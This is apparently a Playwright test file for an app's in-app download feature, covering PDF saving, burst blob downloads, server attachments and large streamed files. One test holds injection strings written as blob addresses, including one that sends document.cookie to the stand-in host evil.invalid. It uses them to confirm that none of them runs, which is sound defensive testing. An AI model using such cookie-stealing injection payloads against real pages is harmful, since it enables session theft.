// The demo site's downloads in the real app: a PDF made in the page is saved
// into the folder the user picks (the origin-private folder stands in for the
// picker), and a file that the server sends as an attachment is downloaded
// while the page stays.
import type { Page } from '@playwright/test';
import { expect, followLink, test } from './preview_fixture';

test.use({
  previewSettings: {
    module_status_splash: '0',
    allow_in_app_file_downloading: '1',
  },
});

test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => {
    // The picker's choice, without a dialog: the app's origin-private folder.
    Object.defineProperty(window, 'showDirectoryPicker', { value: () => navigator.storage.getDirectory() });
  });
});

interface SavedFile {
  readonly name: string;
  readonly bytes: number[];
}

/**
 * The files in the picked folder, read back in the app's page. A file that is
 * being written may vanish between the listing and the read (its temporary
 * copy is renamed): such entries are left out, and the caller polls again.
 */
function savedFiles(page: Page): Promise<SavedFile[]> {
  return page.evaluate(async () => {
    const folder = await navigator.storage.getDirectory();
    const found: { name: string; bytes: number[] }[] = [];
    const entries: [string, FileSystemHandle][] = [];
    try {
      for await (const entry of folder as unknown as AsyncIterable<[string, FileSystemHandle]>) entries.push(entry);
    } catch {
      return found;
    }
    for (const [name, handle] of entries) {
      if (handle.kind !== 'file' || name.endsWith('.crswap')) continue;
      try {
        const file = await (handle as FileSystemFileHandle).getFile();
        found.push({ name, bytes: Array.from(new Uint8Array(await file.arrayBuffer())) });
      } catch {
        // Gone or still being written.
      }
    }
    return found.sort((a, b) => (a.name < b.name ? -1 : a.name > b.name ? 1 : 0));
  });
}

/** The demo site's Downloads page, inside the app. */
async function openDownloads(page: Page, url: string) {
  await page.goto(url);
  const site = page.getByTestId('main-web-view').locator('iframe').contentFrame();
  await followLink(site, 'Downloads');
  return site;
}

// The link names its file (download="demo.pdf"); the navigation names none, so the time does.
for (const [link, named] of [
  ['Save a PDF made in this page', true],
  ['Open that PDF', false],
] as const) {
  test(`"${link}" saves the page's PDF under ${named ? 'the name the page gave it' : 'the time in milliseconds'}, saying so`, async ({
    page,
    preview,
  }) => {
    const site = await openDownloads(page, preview.url);
    const built = await site
      .locator('#pdf-download')
      .evaluate(async (anchor: HTMLAnchorElement) =>
        Array.from(new Uint8Array(await (await fetch(anchor.href)).arrayBuffer())),
      );
    expect(String.fromCharCode(...built.slice(0, 8))).toBe('%PDF-1.4');

    const before = Date.now();
    await site.getByRole('link', { name: link }).click();
    await expect(page.getByTestId('toast').filter({ hasText: 'File Downloading Started...' })).toHaveCount(1);
    await expect.poll(() => savedFiles(page).then((files) => files.length)).toBe(1);
    const after = Date.now();
    const [saved] = await savedFiles(page);
    if (named) {
      expect(saved!.name).toBe('demo.pdf');
    } else {
      expect(saved!.name).toMatch(/^\d+\.pdf$/);
      const stamp = Number(saved!.name.slice(0, -'.pdf'.length));
      expect(stamp).toBeGreaterThanOrEqual(before);
      expect(stamp).toBeLessThanOrEqual(after);
    }
    expect(saved!.bytes).toEqual(built);
    await expect(page.getByTestId('toast').filter({ hasText: 'File Download Completed.' })).toHaveCount(1);
    // The page stays where it was.
    await expect(site.getByRole('heading', { level: 1 })).toHaveText('Downloads');
  });
}

test('a hundred blob downloads in one moment keep a hundred files, each under its own name', async ({
  page,
  preview,
}) => {
  // A hundred saves one after another, each looking for a free name, take a while on a busy machine.
  test.setTimeout(150_000);
  const site = await openDownloads(page, preview.url);
  await site.locator('body').evaluate((body) => {
    for (let index = 0; index < 100; index++) {
      const link = document.createElement('a');
      link.href = URL.createObjectURL(new Blob([`file ${index}`], { type: 'text/plain' }));
      link.download = 'burst.txt';
      link.className = 'burst';
      body.append(link);
    }
    for (const link of Array.from(document.querySelectorAll<HTMLAnchorElement>('a.burst'))) link.click();
  });
  await expect.poll(() => savedFiles(page).then((files) => files.length), { timeout: 120_000 }).toBe(100);
  const files = await savedFiles(page);
  const names = ['burst.txt', ...Array.from({ length: 99 }, (_, index) => `burst (${index + 1}).txt`)];
  expect(files.map((file) => file.name).sort()).toEqual(names.sort());
  const contents = files.map((file) => String.fromCharCode(...file.bytes)).sort();
  expect(contents).toEqual(Array.from({ length: 100 }, (_, index) => `file ${index}`).sort());
  await expect(page.getByTestId('home-screen')).toBeVisible();
});

test('a file that the server sends as an attachment is downloaded, and the page stays', async ({ page, preview }) => {
  const site = await openDownloads(page, preview.url);
  const address = `${preview.site}downloads/demo-notes.txt`;
  // The frame's own navigation gets no file: the preview tells the app, which downloads it.
  const frameAnswer = page.waitForResponse(
    (response) =>
      response.url() === `${preview.shownSite}downloads/demo-notes.txt` && response.frame() !== page.mainFrame(),
  );
  const download = page.waitForEvent('download');
  await site.getByRole('link', { name: 'Download notes from the server' }).click();
  expect((await frameAnswer).status()).toBe(204);
  const file = await download;
  expect(file.suggestedFilename()).toBe('demo-notes.txt');
  expect(file.url()).toBe(address);
  await expect(site.getByRole('heading', { level: 1 })).toHaveText('Downloads');
  await expect(page.getByTestId('home-screen')).toBeVisible();
  expect(await savedFiles(page)).toEqual([]);
});

test('a blob address that holds script text is only data: nothing of it runs in the page', async ({
  page,
  preview,
}) => {
  const site = await openDownloads(page, preview.url);
  const origin = new URL(preview.site).origin;
  const asked: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith('http://evil.invalid')) asked.push(request.url());
  });
  const hostile = [
    `blob:${origin}/x';fetch('http://evil.invalid/?c='+document.cookie);//`,
    `blob:${origin}/x';document.documentElement.dataset.ran='single';//`,
    `blob:${origin}/x";document.documentElement.dataset.ran='double';//`,
    `blob:${origin}/x\\';document.documentElement.dataset.ran='backslash';//`,
    `blob:${origin}/</script><script>document.documentElement.dataset.ran='tag'</script>`,
    `blob:${origin}/x\u2028';document.documentElement.dataset.ran='separator';//`,
  ];
  await site.locator('body').evaluate((body, addresses) => {
    for (const [index, address] of addresses.entries()) {
      const link = document.createElement('a');
      link.href = address;
      link.download = '';
      link.id = `hostile-${index}`;
      link.textContent = `hostile ${index}`;
      // At the top, clear of the banner below the page.
      body.prepend(link);
    }
  }, hostile);
  for (let index = 0; index < hostile.length; index++) await site.locator(`#hostile-${index}`).click();
  // A real download after them: once it is saved, the scripts for the hostile ones have run.
  await site.getByRole('link', { name: 'Open that PDF' }).click();
  await expect.poll(() => savedFiles(page).then((files) => files.length)).toBe(1);
  expect(await site.locator('html').getAttribute('data-ran')).toBeNull();
  expect(asked).toEqual([]);
  await expect(page.getByTestId('home-screen')).toBeVisible();
});

test("a large blob reaches the picked folder slice by slice, written through the file's stream, never in one message", async ({
  page,
  preview,
}) => {
  await page.addInitScript(() => {
    if (window.top !== window) return;
    const sizes: number[] = [];
    Object.assign(window, { messageSizes: sizes });
    window.addEventListener('message', (event) => sizes.push(JSON.stringify(event.data)?.length ?? 0), true);
  });
  const site = await openDownloads(page, preview.url);
  const size = 5 * 1024 * 1024 + 17;
  const expected = await site.locator('body').evaluate((body, size) => {
    const bytes = new Uint8Array(size);
    for (let at = 0; at < size; at += 65536) crypto.getRandomValues(bytes.subarray(at, Math.min(size, at + 65536)));
    const link = document.createElement('a');
    link.href = URL.createObjectURL(new Blob([bytes], { type: 'application/zip' }));
    link.download = 'archive';
    link.id = 'large';
    link.textContent = 'large';
    body.append(link);
    let sum = 0;
    for (let index = 0; index < size; index++) sum = (sum * 31 + bytes[index]!) >>> 0;
    return sum;
  }, size);
  await site.locator('#large').click();
  await expect(page.getByTestId('toast').filter({ hasText: 'File Download Completed.' })).toHaveCount(1, {
    timeout: 30_000,
  });
  const saved = await page.evaluate(async () => {
    const folder = await navigator.storage.getDirectory();
    const file = await (await folder.getFileHandle('archive.zip')).getFile();
    const bytes = new Uint8Array(await file.arrayBuffer());
    let sum = 0;
    for (let index = 0; index < bytes.length; index++) sum = (sum * 31 + bytes[index]!) >>> 0;
    return { size: bytes.length, sum };
  });
  expect(saved).toEqual({ size, sum: expected });
  const largest = await page.evaluate(() =>
    Math.max(...(window as unknown as { messageSizes: number[] }).messageSizes),
  );
  expect(largest).toBeLessThan(1.1 * 1024 * 1024);
});
